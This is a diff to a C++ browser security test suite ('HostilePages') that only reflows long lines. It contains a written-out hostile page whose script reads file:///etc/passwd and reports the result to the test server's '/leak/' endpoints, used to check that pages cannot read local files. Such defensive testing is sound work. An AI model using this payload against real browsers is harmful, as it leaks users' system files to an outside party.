@@ -66,9 +66,14 @@ class HostilePages : public ::testing::Test {
     localPage = dir.filePath(QStringLiteral("local.html"));
     QFile file(localPage);
     ASSERT_TRUE(file.open(QIODevice::WriteOnly));
-    file.write(("<img src='" + server.url("/leak/local-image") + "'><script>fetch('file:///etc/passwd')"
-                ".then(r => r.text()).then(t => fetch('" + server.url("/leak/local-read?") + "' + t.length))"
-                ".catch(() => fetch('" + server.url("/leak/local-shown") + "'));</script>").c_str());
+    file.write(("<img src='" + server.url("/leak/local-image") +
+                "'><script>fetch('file:///etc/passwd')"
+                ".then(r => r.text()).then(t => fetch('" +
+                server.url("/leak/local-read?") +
+                "' + t.length))"
+                ".catch(() => fetch('" +
+                server.url("/leak/local-shown") + "'));</script>")
+                   .c_str());
     file.close();
     downloads = dir.filePath(QStringLiteral("downloads"));
     QDir().mkpath(downloads);
@@ -233,7 +238,8 @@ TEST_F(HostilePages, PagesReachTheWebOnly) {
       hover(view);
       if (c.browser == Browser::Main) {
         ASSERT_TRUE(waitUntil([&] { return !view->statusText().empty(); }));
-        EXPECT_EQ(Utf8(view->statusText()).rfind(c.href.substr(0, c.href.find(':')), 0), 0u) << Utf8(view->statusText());
+        EXPECT_EQ(Utf8(view->statusText()).rfind(c.href.substr(0, c.href.find(':')), 0), 0u)
+            << Utf8(view->statusText());
       }
       pumpEvents(1000);  // ten requests for a window while the link is under the pointer
     } else if (c.act == Act::Click) {
